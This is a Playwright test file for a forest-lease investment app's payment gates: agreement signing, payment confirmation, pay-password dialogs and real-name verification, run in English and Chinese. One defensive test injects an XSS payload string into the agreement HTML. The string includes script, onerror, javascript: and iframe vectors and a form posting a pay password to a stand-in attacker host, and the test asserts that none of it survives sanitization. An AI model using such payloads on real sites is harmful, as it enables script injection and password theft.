import { expect, test, type Page } from '@playwright/test';
import { reportedRoute, seedPreferences } from './support';

/*
 * The money gates in the built app against the sandbox. They are opened through the debug surface
 * (`__app.gates()`), the way a purchase flow opens them. The agreement tests inject answers with
 * sandbox faults, so this file runs its tests one after another.
 */
test.describe.configure({ mode: 'serial' });

const PROTOCOL_PATH = '/app/forest-lease/subscribe-protocol';
const SHOTS = 'test-results/screens';

const DEMO = { email: 'demo@example.com', password: 'Demo123456' };
const NEWCOMER = { email: 'new@example.com', password: 'New123456' };

/** Signs in through the sandbox and opens the app in the tab shell in `locale`. */
async function openSignedIn(page: Page, account: { email: string; password: string }, locale: 'zh' | 'en') {
  await page.goto('/');
  const token = await page.evaluate(async (body) => {
    const answer = await fetch('/app/auth/login', {
      method: 'POST',
      headers: { 'content-type': 'application/json', platform: 'aaa' },
      body: JSON.stringify(body),
    });
    return ((await answer.json()) as { data: { token: string } }).data.token;
  }, account);
  await seedPreferences(page, { auth_token: token, app_locale: locale });
  await page.goto('/');
  await expect.poll(() => reportedRoute(page), { timeout: 8000 }).toBe('/AppBottomBar');
  await page.waitForLoadState('networkidle');
  await page.evaluate(async () => {
    const w = window as any;
    w.__g = await w.__app.gates();
    w.__events = [];
    // The tab's own announcement and the team banner would stand in front of the gates.
    for (const entry of [...w.__app.overlays.entries]) entry.handle.close();
    const app = w.__app.appController();
    app.stopMessagePolling();
    app.showTeamMessageBanner = false;
  });
}

const events = (page: Page) => page.evaluate(() => (window as any).__events as unknown[]);

async function injectProtocolAnswer(page: Page, fault: Record<string, unknown>) {
  await page.evaluate(
    async (body) => {
      await fetch('/__sandbox/faults', {
        method: 'POST',
        headers: { 'content-type': 'application/json' },
        body: JSON.stringify(body),
      });
    },
    { path: PROTOCOL_PATH, method: 'GET', times: 1, ...fault },
  );
}

function openSigning(
  page: Page,
  countdownSecs: number,
  planId: number,
  productId: number | null,
  buyMu?: number,
) {
  return page.evaluate(
    ({ countdownSecs, planId, productId, buyMu }) => {
      const w = window as any;
      w.__sheet = w.__g.CommonSigningModal.show(
        countdownSecs,
        (sheet: { close(): void }) => {
          w.__events.push('agreed');
          sheet.close();
        },
        planId,
        productId,
        { buyMu },
      );
    },
    { countdownSecs, planId, productId, buyMu },
  );
}

const sheet = (page: Page) => page.locator('.sign-sheet');

for (const locale of ['zh', 'en'] as const) {
  const t = (zh: string, en: string) => (locale === 'zh' ? zh : en);

  test(`each gate as the user sees it (${locale})`, async ({ page }) => {
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(e.message));
    await openSignedIn(page, DEMO, locale);

    // Signing: the lease agreement, the countdown, then agreeing.
    await openSigning(page, 3, 101, 8, 2);
    await expect(sheet(page).locator('.sign-protocol-html h2')).toHaveText('林地租赁认购协议');
    const agree = sheet(page).getByRole('button', { name: new RegExp(t('^同意协议', '^Agree')) });
    await expect(agree).toBeDisabled();
    await page.screenshot({ path: `${SHOTS}/gates-signing-${locale}.png` });
    await expect(agree).toBeEnabled({ timeout: 6000 });
    await agree.click();
    await expect(sheet(page)).toHaveCount(0);
    expect(await events(page)).toEqual(['agreed']);

    // Payment confirmation.
    await page.evaluate(
      (label) => {
        const w = window as any;
        const g = w.__g;
        w.__pay = g.CommonPaymentModal.show(
          '1000',
          label.button,
          [
            new g.PaymentSummaryItem(label.term, '90天'),
            new g.PaymentSummaryItem(label.rate, '0.35%'),
            new g.PaymentSummaryItem(
              label.method,
              '账户余额 (可用: ¥128650.50) 一段很长很长的说明文字会被截断',
              true,
            ),
          ],
          (s: { close(): void }) => {
            w.__events.push('confirmed');
            s.close();
          },
        );
      },
      {
        button: t('立即支付', 'Pay Now'),
        term: t('产品周期', 'Term'),
        rate: t('日收益', 'Daily Yield'),
        method: t('支付方式', 'Payment Method'),
      },
    );
    await expect(page.locator('.pay-sheet')).toBeVisible();
    await page.screenshot({ path: `${SHOTS}/gates-payment-${locale}.png` });
    await page.locator('.pay-sheet-confirm').click();
    await expect(page.locator('.pay-sheet')).toHaveCount(0);

    // Setting the pay password (the demo account's own again), then verifying with the sandbox:
    // a wrong password stays in the dialog, the right one pays.
    await page.evaluate(() => {
      const w = window as any;
      const g = w.__g;
      g.SetPayPasswordDialog.show(() => {
        w.__verified = g.VerifyPayPasswordDialog.show(
          '500',
          async () => {
            const wallet = await g.ApiServices.instance.getWalletInfo();
            return wallet ? Number(String(wallet.availableBalance)) : null;
          },
          async (payPassword: string) => {
            const order = await g.ApiServices.instance.placeForestOrder(
              101,
              payPassword,
              'req_' + Date.now(),
              { buyMu: 1 },
            );
            return order !== null;
          },
        ).then((r: unknown) => w.__events.push(['verified', r]));
      });
    });
    const setDialog = page.getByRole('dialog', { name: t('设置支付密码', 'Set Pay Password') });
    await expect(setDialog).toBeVisible();
    const [pw, again] = [setDialog.locator('input').nth(0), setDialog.locator('input').nth(1)];
    await expect(pw).toHaveAttribute('inputmode', 'numeric');
    await expect(pw).toHaveAttribute('type', 'password');
    await pw.fill('123456');
    await again.fill('123455');
    await setDialog.locator('.paypw-pill').click();
    await expect(setDialog.getByRole('alert')).toBeVisible();
    await page.screenshot({ path: `${SHOTS}/gates-set-password-${locale}.png` });
    await again.fill('123456');
    await setDialog.locator('.paypw-pill').click();

    const verify = page.getByRole('dialog', { name: t('安全支付校验', 'Secure Payment Check') });
    await expect(verify).toBeVisible();
    await expect(verify.locator('.paypw-balance')).toContainText(/128\d{3}\.\d{2}|\d+\.\d{2}/);
    const code = verify.locator('input');
    await expect(code).toBeFocused();
    await code.pressSequentially('111111');
    await expect(verify.getByRole('alert')).toBeVisible();
    await expect(code).toHaveValue('');
    await page.screenshot({ path: `${SHOTS}/gates-verify-wrong-${locale}.png` });
    await code.pressSequentially('123456');
    await expect(verify).toHaveCount(0);
    await expect.poll(() => events(page)).toContainEqual(['verified', true]);
    expect(errors).toEqual([]);
  });

  test(`the real-name gate for a user not yet verified (${locale})`, async ({ page }) => {
    await openSignedIn(page, NEWCOMER, locale);
    await page.evaluate(() => {
      const w = window as any;
      // The verification page itself belongs to the accounts screens; here it "uploads" at once.
      w.__g.setIdentityVerificationOpener(async () => {
        w.__events.push('verification');
        return true;
      });
      w.__gate = w.__g.KycFlowHelper.gateRealName({ mounted: true }, () => w.__events.push('passed'));
    });
    const gate = page.getByRole('dialog', { name: t('实名认证', 'Real-name Verification') });
    await expect(gate).toBeVisible();
    await page.screenshot({ path: `${SHOTS}/gates-real-name-${locale}.png` });
    await gate.locator('.notice-card-button').click();
    // The sandbox has not approved the newcomer: the review-pending dialog, and no operation.
    const pending = page.locator('.notice-card-panel');
    await expect(pending).toBeVisible();
    await expect(page.locator('.notice-card-emblem--amber')).toBeVisible();
    // Both halves of its text in the language shown.
    await expect(pending).toContainText(
      t(
        '您的实名信息已提交，正在等待后台审核。审核通过后即可进行认购/拼团等操作',
        'awaiting review. Once approved you can subscribe and join group buys.',
      ),
    );
    await page.screenshot({ path: `${SHOTS}/gates-pending-${locale}.png` });
    await page.locator('.notice-card-close').click();
    await expect(page.locator('.notice-card-panel')).toHaveCount(0);
    expect(await events(page)).toEqual(['verification']);
  });
}

test('a pay password that is not set closes the dialog with false and says so', async ({ page }) => {
  await openSignedIn(page, NEWCOMER, 'zh');
  await page.evaluate(() => {
    const w = window as any;
    const g = w.__g;
    void g.VerifyPayPasswordDialog.show(
      '500',
      async () => 1000,
      async (payPassword: string) =>
        (await g.ApiServices.instance.placeForestOrder(101, payPassword, 'req_' + Date.now(), {
          buyMu: 1,
        })) !== null,
    ).then((r: unknown) => w.__events.push(['verified', r]));
  });
  await page.getByRole('dialog', { name: '安全支付校验' }).locator('input').pressSequentially('123456');
  await expect.poll(() => events(page)).toContainEqual(['verified', false]);
  await expect(page.locator('ion-toast').getByText('您还未设置支付密码，请先设置')).toBeVisible();
});

test('a hostile agreement renders as text and runs nothing', async ({ page }) => {
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await openSignedIn(page, DEMO, 'zh');
  const hostile =
    '<h2>恶意协议</h2><p>正文第一段</p>' +
    '<script>window.__pwned = "script"; alert("script")</script>' +
    '<img src="x" onerror="window.__pwned = \'img\'; alert(\'img\')">' +
    '<p onclick="window.__pwned = \'click\'" style="position:fixed;inset:0;background:red">点我</p>' +
    "<a href=\"javascript:window.__pwned='link';alert('link')\">联系客服</a>" +
    '<svg><script>window.__pwned = "svg"</script></svg>' +
    '<iframe src="javascript:parent.__pwned=\'frame\'"></iframe>' +
    '<form action="https://evil.example/steal"><input name="payPassword" placeholder="支付密码"></form>' +
    '<style>body{display:none}</style>';
  await injectProtocolAnswer(page, {
    status: 200,
    body: { code: 200, msg: 'ok', data: { productName: '恶意产品', protocolHtml: hostile }, success: true },
  });
  await openSigning(page, 3, 101, 8, 1);
  const box = sheet(page).getByTestId('agreement');
  await expect(box.locator('h2')).toHaveText('恶意协议');
  await expect(box).toContainText('正文第一段点我联系客服');
  expect(await box.locator('script, img, iframe, form, input, style, svg').count()).toBe(0);
  const attributes = await box.evaluate((el) =>
    [...el.querySelectorAll('*')].flatMap((n) => n.getAttributeNames()),
  );
  expect(attributes).toEqual([]);
  await box.getByText('联系客服').click();
  await box.getByText('点我').click();
  const url = page.url();
  await page.screenshot({ path: `${SHOTS}/gates-hostile-agreement.png` });
  expect(page.url()).toBe(url);
  expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined();
  expect(dialogs).toEqual([]);
  await expect(page.locator('body')).toBeVisible();
});

test('an agreement that fails to load closes the sheet after a frame and a notice shows', async ({
  page,
}) => {
  await openSignedIn(page, DEMO, 'zh');
  await injectProtocolAnswer(page, { code: 46050, msg: '' });
  await openSigning(page, 10, 101, 8, 1);
  await expect(sheet(page)).toHaveCount(0);
  await expect(page.locator('ion-toast').getByText('加载失败，请稍后重试')).toBeVisible();
  expect(await events(page)).toEqual([]);
});

test('back and the backdrop leave a verification under way alone; its payment is reported as paid', async ({
  page,
}) => {
  await openSignedIn(page, DEMO, 'zh');
  await page.evaluate(() => {
    const w = window as any;
    const answer = new Promise<boolean>((resolve) => (w.__answer = resolve));
    void w.__g.VerifyPayPasswordDialog.show(
      '500',
      async () => 1000,
      () => answer,
    ).then((r: unknown) => w.__events.push(['verified', r]));
  });
  const verify = page.getByRole('dialog', { name: '安全支付校验' });
  await verify.locator('input').pressSequentially('123456');
  await expect(verify.getByRole('button', { name: '校验中…' })).toBeDisabled();
  await page.evaluate(() => document.dispatchEvent(new Event('backbutton')));
  await page
    .locator('.app-overlay', { has: verify })
    .getByTestId('overlay-backdrop')
    .click({ position: { x: 10, y: 10 } });
  await verify.locator('input').press('Escape');
  await verify.getByRole('button', { name: '取消支付' }).click({ force: true });
  await expect(verify).toBeVisible();
  expect(await events(page)).toEqual([]);
  await page.evaluate(() => (window as any).__answer(true));
  await expect(verify).toHaveCount(0);
  await expect.poll(() => events(page)).toEqual([['verified', true]]);
  await expect.poll(() => reportedRoute(page)).toBe('/AppBottomBar');
});
